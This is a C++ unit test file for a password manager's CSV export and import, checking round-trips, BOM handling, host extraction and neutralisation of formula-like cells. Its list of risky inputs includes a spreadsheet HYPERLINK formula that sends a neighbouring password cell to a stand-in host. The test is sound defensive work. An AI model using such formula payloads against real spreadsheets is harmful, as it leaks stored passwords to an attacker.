        // _exit skips the atexit handlers and destructors that the child shares with the parent; 0
        // means the import failed with OutOfMemory and kept no account, line or invalid row.
        _exit(!read && error.problem == ImportProblem::OutOfMemory && p.accounts.empty() &&
                      p.lines.empty() && p.invalid.empty()
                  ? 0
                  : 1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(pid, &status, 0), pid);
    // A crash or abort in the child, instead of an ordered failure, shows up here as the ending
    // signal.
    ASSERT_TRUE(WIFEXITED(status)) << "ended by signal " << WTERMSIG(status);
    EXPECT_EQ(WEXITSTATUS(status), 0);
}
#endif

// The values hold commas, quotes, LF, CRLF, a leading blank, an empty account, a URL with user and
// port, and a remark equal to the URL's host; each must survive the export and the import.
TEST(Export, WhatIsExportedImportsBackTheSame) {
    std::vector<Account> accounts(3);
    accounts[0] = {SecureString("https://www.例子.cn/登录?a=1"), SecureString("张三"),
                   SecureString("p,w\"1\n2"), SecureString("备注，带逗号\r\n和\"引号\"")};
    accounts[1] = {SecureString("bank.example"), SecureString(""), SecureString(" lead"),
                   SecureString("")};
    accounts[2] = {SecureString("https://user@host.example:8443/x"), SecureString("u"),
                   SecureString("p"), SecureString("host.example")};
    for (const ExportFormat f : {ExportFormat::Chrome, ExportFormat::KeePassXc}) {
        for (const bool bom : {false, true}) {
            SecureString csv;
            ExportReport report;
            ASSERT_TRUE(BuildExportCsv(accounts, f, bom, csv, report));
            // The UTF-8 BOM appears only when asked for, and the import detects the format from
            // the exported header with or without it.
            EXPECT_EQ(csv.view().starts_with("\xEF\xBB\xBF"), bom);
            EXPECT_EQ(report.formula_cells, 0u);
            ParsedImport p;
            ImportError error;
            ASSERT_TRUE(ParseImport(Bytes(csv.view()), std::nullopt, std::nullopt, p, error))
                << ImportErrorText(error, Language::English);
            EXPECT_EQ(p.format, f == ExportFormat::Chrome ? Format::Chrome : Format::KeePassXc);
            ASSERT_EQ(p.accounts.size(), accounts.size());
            for (std::size_t i = 0; i < accounts.size(); ++i) {
                EXPECT_EQ(p.accounts[i].url, accounts[i].url) << i;
                EXPECT_EQ(p.accounts[i].account, accounts[i].account) << i;
                EXPECT_EQ(p.accounts[i].password, accounts[i].password) << i;
                EXPECT_EQ(p.accounts[i].remark, accounts[i].remark) << i;
            }
        }
    }
    SecureString csv;
    ExportReport report;
    std::vector<Account> broken(2);
    // Account 0 is all empty and passes; account 1 holds invalid GBK, so the build fails, names
    // index 1 and leaves csv empty.
    broken[1].url = SecureString("\x81");  // a lead byte without its trail byte: not GBK
    EXPECT_FALSE(BuildExportCsv(broken, ExportFormat::Chrome, false, csv, report));
    EXPECT_EQ(report.bad_index, 1u);
    EXPECT_FALSE(report.out_of_memory);
    EXPECT_TRUE(csv.empty());
}

// Each risky text stands as both URL and password; the last account has "=" only after the first
// character, or after a leading blank, and must come out unchanged.
TEST(Export, CellsThatLookLikeFormulasAreNeutralisedWithBomAndCountedWithout) {
    // A spreadsheet runs these: a URL that sends the next row's password away, a sum, ...
    const std::string_view risky[] = {
        "=HYPERLINK(\"https://x.example/?\"&D3)", "+1+1", "-2+3", "@SUM(A1)", "\tTab", "\rCR"};
    std::vector<Account> accounts;
    for (const std::string_view r : risky) {
        accounts.push_back({SecureString(r), SecureString("u"), SecureString(r), SecureString("")});
    }
    accounts.push_back({SecureString("https://safe.example"), SecureString("a=b"),
                        SecureString("p-w"), SecureString(" =lead blank")});
    for (const ExportFormat f : {ExportFormat::Chrome, ExportFormat::KeePassXc}) {
        for (const bool bom : {false, true}) {
            SCOPED_TRACE(testing::Message()
                         << "keepassxc " << (f == ExportFormat::KeePassXc) << " bom " << bom);
            SecureString csv;
            ExportReport report;
            ASSERT_TRUE(BuildExportCsv(accounts, f, bom, csv, report));
            // Each risky account starts three cells so (name or title, URL, password), but for
            // two the name is the URL's host: "x.example" and "SUM(A1)".
            EXPECT_EQ(report.formula_cells, 3 * std::size(risky) - 2);
            // The three BOM bytes are cut off before reading; row 0 is the header, so account i is
            // row i + 1.
            const Rows rows = ReadAll(csv.view().substr(bom ? 3 : 0), CsvDialect::Rfc4180);
            ASSERT_EQ(rows.size(), accounts.size() + 1);
            constexpr std::size_t password = 3;  // in both formats
            const std::size_t url = f == ExportFormat::Chrome ? 1 : 4;
            for (std::size_t i = 0; i < std::size(risky); ++i) {
                // With a BOM each risky cell is prefixed with an apostrophe; without one it is
                // written unchanged and only counted.
                std::string expected(bom ? "'" : "");
                expected += risky[i];
                EXPECT_EQ(rows[i + 1][password], expected) << i;
                EXPECT_EQ(rows[i + 1][url], expected) << i;
            }
            const std::vector<std::string>& safe = rows.back();
            EXPECT_EQ(safe[2], "a=b");
            EXPECT_EQ(safe[password], "p-w");
            // As the test reads it, the remark is the last cell of the row in both exports.
            EXPECT_EQ(safe.back(), " =lead blank");
        }
    }
}

TEST(Export, ChromeNamesEachEntryByItsHost) {
    struct Case {
        std::string_view url, host;
    };
    // The host drops the scheme, user info, port, path, query and fragment; text without a scheme
    // is cut at its first slash, and an empty URL gives an empty host.
    const Case cases[] = {
        {"https://www.example.com/login", "www.example.com"},
        {"https://user:pw@host.example:8443/x?y#z", "host.example"},
        {"example.org/path", "example.org"},
        {"", ""},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(UrlHost(c.url), c.host) << c.url;
    }
}

}  // namespace
}  // namespace ob::exchange
